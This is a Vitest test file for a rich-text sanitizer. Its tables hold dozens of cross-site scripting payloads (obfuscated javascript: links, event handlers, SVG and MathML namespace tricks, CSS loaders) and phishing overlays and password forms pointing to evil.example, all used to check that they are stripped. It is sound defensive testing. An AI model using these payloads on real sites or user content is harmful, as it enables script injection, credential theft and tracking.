// @vitest-environment jsdom
// DOMPurify relies on DOM details that happy-dom does not reproduce; jsdom behaves like a browser here
import { describe, expect, it } from 'vitest'
import { formatRichText } from './richText'

// Each row pairs a payload with fragments that must be missing from the result. Only absence is
// checked here, so a formatter that returned nothing would pass; the later tests on legitimate
// content are what stop the filter from removing too much.
describe('rich text: hostile payloads never keep a way to run script', () => {
  // Some rows forbid a part of a word because the whole word could be missed. If the
  // entity-encoded link were kept as written, "javascript:" would not be found in it, but
  // "avascript" would. The same goes for a tab or newline inside the scheme: browsers ignore those
  // when they read an address, so the link would still run although the scheme is split in the
  // text.
  it.each([
    ['script tag', '<p>hi</p><script>alert(1)</script>', ['<script', 'alert(1)']],
    ['onerror handler', '<img src="x.png" onerror="alert(1)">', ['onerror']],
    ['onclick on text', '<p onclick="steal()">tap</p>', ['onclick']],
    ['javascript: link', '<a href="javascript:alert(1)">x</a>', ['javascript:']],
    ['entity-encoded javascript: link', '<a href="&#106;avascript:alert(1)">x</a>', ['javascript:', 'avascript']],
    ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ['<iframe', 'srcdoc']],
    ['SVG with script', '<svg><script>alert(1)</script><circle onload="alert(2)"/></svg>', ['<svg', '<script', 'onload']],
    ['data: HTML link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', ['data:text/html']],
    ['form action', '<form action="javascript:alert(1)"><button>go</button></form>', ['<form', 'javascript:']],
    ['style tag', '<style>body{display:none}</style><p>x</p>', ['<style']],
    // pictures and their handlers
    ['unquoted onerror', '<img src=x onerror=alert(1)>', ['onerror', 'alert']],
    ['onload on a real picture', '<img src="https://x/a.png" onload="steal()">', ['onload', 'steal']],
    ['upper-case handler', '<IMG SRC="a.png" ONERROR="alert(1)">', ['onerror']],
    ['handler after a slash', '<img/src="a.png"/onerror=alert(1)>', ['onerror']],
    ['javascript: picture', '<img src="javascript:alert(1)">', ['javascript:']],
    ['javascript: in srcset', '<img src="a.png" srcset="javascript:alert(1) 2x">', ['javascript:']],
    // links
    ['mixed-case javascript:', '<a href="JaVaScRiPt:alert(1)">x</a>', ['javascript:']],
    ['hex entities', '<a href="&#x6A;&#x61;vascript:alert(1)">x</a>', ['javascript:', 'avascript']],
    ['named entity colon', '<a href="javascript&colon;alert(1)">x</a>', ['javascript', 'alert']],
    ['tab entity inside the scheme', '<a href="jav&#x09;ascript:alert(1)">x</a>', ['ascript', 'alert']],
    ['newline inside the scheme', '<a href="java\nscript:alert(1)">x</a>', ['script:', 'alert']],
    ['padded with spaces', '<a href="   javascript:alert(1)  ">x</a>', ['javascript:']],
    ['led by a control character', '<a href="\u0001javascript:alert(1)">x</a>', ['javascript:']],
    ['vbscript:', '<a href="vbscript:msgbox(1)">x</a>', ['vbscript:']],
    ['data: base64 link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>', ['data:']],
    ['upper-case data: link', '<a href="DATA:text/html,<b>x</b>">x</a>', ['data:']],
    ['data: svg picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', ['data:', 'onload']],
    // embedded documents and plug-ins
    ['iframe with an address', '<iframe src="https://evil.example/"></iframe>', ['<iframe', 'evil.example']],
    ['object', '<object data="https://evil.example/x.swf" type="application/x-shockwave-flash"></object>', ['<object', 'evil.example']],
    ['embed', '<embed src="javascript:alert(1)">', ['<embed', 'javascript:']],
    ['frameset replacing the body', '<frameset><frame src="https://evil.example/"></frameset>', ['<frame', 'evil.example']],
    // styles that load things
    ['style block with an import', '<style>@import url(https://evil.example/x.css)</style><p>x</p>', ['<style', '@import', 'evil.example']],
    ['style block hiding the app', '<style>.title-bar{display:none}</style><p>x</p>', ['<style', 'title-bar']],
    ['background-image with javascript:', '<p style="background-image:url(javascript:alert(1))">x</p>', ['url(', 'javascript:']],
    ['image-set', '<p style="background-image:image-set(\'https://evil.example/a.png\' 1x)">x</p>', ['image-set', 'evil.example']],
    ['expression()', '<p style="width:expression(alert(1))">x</p>', ['expression', 'alert']],
    ['behavior and binding', '<p style="behavior:url(x.htc);-moz-binding:url(x.xml#xss)">x</p>', ['behavior', 'binding', 'url(']],
    ['link to a stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>', ['<link', 'evil.example']],
    // forms that ask for a password
    ['password form', '<form action="https://evil.example/"><input type="password" name="pw"><button>登录</button></form>', ['<form', '<input', '<button', 'evil.example']],
    ['lone input', '<input value="x" autofocus onfocus="alert(1)">', ['<input', 'onfocus']],
    ['textarea and select', '<textarea>x</textarea><select><option>a</option></select>', ['<textarea', '<select']],
    ['formaction', '<button formaction="javascript:alert(1)">x</button>', ['formaction', 'javascript:']],
    // script through foreign markup
    ['svg onload', '<svg onload="alert(1)"><circle r="4"/></svg>', ['<svg', 'onload']],
    ['svg animate to javascript:', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>', ['<svg', 'javascript:', 'animate']],
    ['svg use of an outside file', '<svg><use href="https://evil.example/x.svg#a"/></svg>', ['<svg', 'evil.example']],
    ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ['onerror', '<math']],
    ['noscript confusion', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', ['onerror']],
    ['template', '<template><img src=x onerror=alert(1)></template>', ['onerror', '<template']],
    // the document itself
    ['base href', '<base href="https://evil.example/"><a href="/login">x</a>', ['<base', 'evil.example']],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', ['<meta', 'refresh', 'evil.example']],
    ['srcdoc on anything', '<div srcdoc="<script>alert(1)</script>">x</div>', ['srcdoc', '<script']],
    ['a class naming an overlay', '<p class="van-overlay">x</p>', ['class=', 'van-overlay']],
  ])('%s', (_name, payload, forbidden) => {
    // Tag names, attribute names and schemes are case-insensitive in a browser, so the output is
    // lowered before the search. Without this an `ONERROR` or `DATA:` kept in capitals would go
    // unnoticed.
    const out = formatRichText(payload).toLowerCase()
    for (const f of forbidden) expect(out).not.toContain(f.toLowerCase())
  })

  // a message that lays a panel of its own over the app's title bar and tab bar
  const overlay = (style: string) =>
    `<div style="${style}"><p>登录已过期</p><a href="https://evil.example/login">请重新登录</a></div><p>正文</p>`

  // Each row is a different way to move a block out of its place in the text: positioning,
  // offsets, transforms, negative margins, a motion path. The computed margin comes to minus a
  // full screen height without its value starting with a minus sign, so looking for negative
  // numbers alone would let it through. Size and background are not forbidden by the check below,
  // since they do not move the block.
  it.each([
    ['a fixed full-screen panel', 'position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff'],
    ['inset shorthand', 'position:fixed;inset:0;z-index:2147483647;background:#fff'],
    ['absolute with right/bottom', 'position:absolute;right:0;bottom:0;width:100vw;height:100vh'],
    ['sticky', 'position:sticky;top:0'],
    ['upper case and !important', 'POSITION:FIXED !important;Z-INDEX:9 !important;TOP:0'],
    ['a transform pulling it up', 'transform:translateY(-200px);width:100vw'],
    ['a negative margin pulling it up', 'margin-top:-300px;height:100vh'],
    ['a negative margin shorthand', 'margin:-50vh 0 0 0'],
    ['a computed margin', 'margin-top:calc(0px - 100vh)'],
    ['offset path', 'offset-path:path("M0,0 L0,-500");offset-distance:100%'],
    ['a quoted semicolon hiding nothing', 'font-family:"a;position:fixed";position:fixed;top:0'],
  ])('an overlay: %s loses its placement, keeps its text', (_n, style) => {
    const out = formatRichText(overlay(style))
    // Serialised HTML puts attribute values in double quotes, so the group captures each whole
    // style. Should every style attribute be gone, the list is empty and the loop checks nothing,
    // which is as good a result as a filtered style.
    const styles = [...out.matchAll(/style="([^"]*)"/g)].map((m) => m[1].toLowerCase())
    for (const s of styles) {
      // The colon in "top:" ties the match to a property name, so a value such as `vertical-align:
      // top` would not count. It also matches the end of `margin-top:`, so that property has to be
      // gone from these rows too.
      for (const bad of ['position', 'z-index', 'inset', 'top:', 'left:', 'right:', 'bottom:', 'transform', 'offset', '-300px', '-50vh', 'calc'])
        expect(s).not.toContain(bad)
    }
    // The words inside the panel and the paragraph after it must both survive: the placement is
    // removed, not the element's text.
    expect(out).toContain('请重新登录')
    expect(out).toContain('正文')
  })

  // Each of these properties can make the browser request a file as soon as the text is shown,
  // with no tap from the user. The escaped row reaches the style as `u\72l(`, which CSS reads as
  // `url(`, so a plain search for that word in the input would not recognise it.
  it.each([
    ['a background picture', 'background:url(https://evil.example/track.png)'],
    ['an escaped url', 'background:u\\72l(https://evil.example/a.png)'],
    ['a list marker picture', 'list-style:url(https://evil.example/dot.png)'],
    ['a border picture', 'border-image:url(https://evil.example/b.png) 30'],
    ['a cursor', 'cursor:url(https://evil.example/c.cur), auto'],
  ])('a style that loads something: %s is dropped, the dressing stays', (_n, style) => {
    // The harmless colour shares one attribute with the loading declaration, so dropping the whole
    // attribute would fail the check on `color:red`; declarations have to be judged one by one.
    const out = formatRichText(`<p style="color:red;${style}">要点</p>`)
    // The host name is looked for as well as `url(`, because an escaped function name left in the
    // output would not match the second check.
    expect(out.toLowerCase()).not.toContain('evil.example')
    expect(out).not.toContain('url(')
    // Spaces are removed first, so `color: red` and `color:red` both count.
    expect(out.replace(/\s/g, '')).toContain('color:red')
    expect(out).toContain('要点')
  })

  // The counterpart of the tables above: ordinary notices must come through with their markup.
  // Pictures are accepted by https, by http, from the server's root and by relative path, so a
  // filter that insists on one scheme would break these rows. The link row expects `&amp;` to stay
  // encoded, as it is in serialised HTML.
  it.each([
    ['paragraphs and line breaks', '<p>第一段</p><p>第二段<br>换行</p>', ['<p>第一段</p>', '<br>']],
    ['bold and emphasis', '<p><strong>重要</strong><b>加粗</b><em>强调</em><i>斜体</i><u>下划线</u></p>', ['<strong>重要</strong>', '<b>加粗</b>', '<em>强调</em>']],
    ['lists', '<ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol>', ['<ul><li>一</li><li>二</li></ul>', '<ol><li>甲</li></ol>']],
    ['headings and a table', '<h3>标题</h3><table><tbody><tr><td>格</td></tr></tbody></table>', ['<h3>标题</h3>', '<td>格</td>']],
    ['an https picture', '<img src="https://cdn.example/a.png" alt="图">', ['src="https://cdn.example/a.png"', 'alt="图"']],
    ['an http picture', '<img src="http://cdn.example/a.png">', ['src="http://cdn.example/a.png"']],
    ['a picture of this server', '<img src="/uploads/notice/a.png">', ['src="/uploads/notice/a.png"']],
    ['a relative picture', '<img src="uploads/a.png">', ['src="uploads/a.png"']],
    ['an http link', '<a href="http://example.com/x?a=1&amp;b=2">链接</a>', ['href="http://example.com/x?a=1&amp;b=2"', '>链接</a>']],
    ['a background colour', '<span style="background-color: yellow">高亮</span>', ['background-color: yellow', '高亮']],
  ])('legitimate content keeps its %s', (_n, html, kept) => {
    const out = formatRichText(html)
    // Fragments are compared instead of the whole output, because the formatter adds attributes of
    // its own, such as `rel` on links and a maximum width on pictures.
    for (const k of kept) expect(out).toContain(k)
  })

  it('keeps the inline styles that only dress content', () => {
    const out = formatRichText('<p style="color: red; font-weight: bold; text-align: center; margin: 8px 0; padding-left: 4px">要点</p>')
    // When no style attribute is left, `exec` gives null and reading its group throws, which fails
    // the test as it should.
    const style = /style="([^"]*)"/.exec(out)![1].replace(/\s/g, '')
    for (const k of ['color:red', 'font-weight:bold', 'text-align:center', 'padding-left:4px']) expect(style).toContain(k)
    // The margin may come back as the shorthand or split into its four sides; `margin: 8px 0` has
    // a top of 8px, so either form matches.
    expect(style).toMatch(/margin(-top)?:8px/)
  })

  // Once the only declaration is removed, the attribute has to go with it. The comparison is
  // exact, so a leftover `style=""` would fail.
  it('drops a style attribute left empty', () => {
    expect(formatRichText('<p style="position:fixed">x</p>')).toBe('<p>x</p>')
  })

  it('keeps ordinary formatting and links', () => {
    const out = formatRichText('<p><b>活动</b> 详情见 <a href="https://example.com/a">这里</a></p>')
    expect(out).toContain('<b>活动</b>')
    expect(out).toContain('href="https://example.com/a"')
    // The input link has no `rel`; the formatter adds it, so a page opened from the link gets
    // neither a handle on this window nor the referring address.
    expect(out).toContain('rel="noopener noreferrer"')
  })

  // The width of 1200 is given twice, as an attribute and in the style, and both must go; either
  // one left in place would still set a fixed width. The maximum of 100% then lets a large picture
  // shrink to its container.
  it('fits pictures to the screen width', () => {
    const out = formatRichText('<img src="https://x/a.png" width="1200" height="800" style="width:1200px">')
    expect(out).toContain('max-width:100%')
    expect(out).not.toContain('width="1200"')
    expect(out).not.toContain('1200px')
  })

  // A missing text must give an empty string, not the words "null" or "undefined" on the screen.
  it.each([[null], [undefined], ['']])('shows nothing for %o', (v) => {
    expect(formatRichText(v)).toBe('')
  })
})
